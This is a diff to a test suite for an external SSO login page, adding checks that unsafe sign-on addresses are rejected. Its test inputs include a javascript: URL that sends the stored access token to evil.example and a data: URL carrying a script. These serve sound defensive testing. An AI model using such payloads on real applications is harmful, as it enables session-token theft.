@@ -99,6 +99,29 @@ describe('ExternalLoginPage', () => {
       const window = await openBrowser(w);
       expect(w.auth.getSignOnUrl).toHaveBeenCalledWith('Acme / West');
       expect(window.url).toBe(IDP);
+      // Only the server's own pages may report where the window is.
+      expect(window.options?.messageOrigin).toBe('http://localhost:55571');
+    });
+
+    it.each([
+      'javascript:fetch("https://evil.example/?t="+localStorage["access-token"])',
+      'data:text/html,<script>alert(1)</script>',
+      'http://idp.example/sso',
+      '/saml-idp/sign-in',
+      null,
+    ])('an answer %j that is no safe web address ends the flow unopened', async (answer) => {
+      const w = setup();
+      w.auth.getSignOnUrl.mockReturnValue(of(answer as string));
+      await openBrowser(w);
+      expect(w.browser.windows).toEqual([]);
+      expect(w.toast.error).toHaveBeenCalledWith(UNKNOWN_ERROR_TEXT);
+    });
+
+    it('opens a plain http address on this device (the stand-in server)', async () => {
+      const w = setup();
+      w.auth.getSignOnUrl.mockReturnValue(of('http://localhost:55571/saml-idp/sign-in?org=acme'));
+      const window = await openBrowser(w);
+      expect(window.url).toBe('http://localhost:55571/saml-idp/sign-in?org=acme');
     });
 
     it.each([null, '', '   '])('with no organization (%j) nothing is requested', async (organization) => {
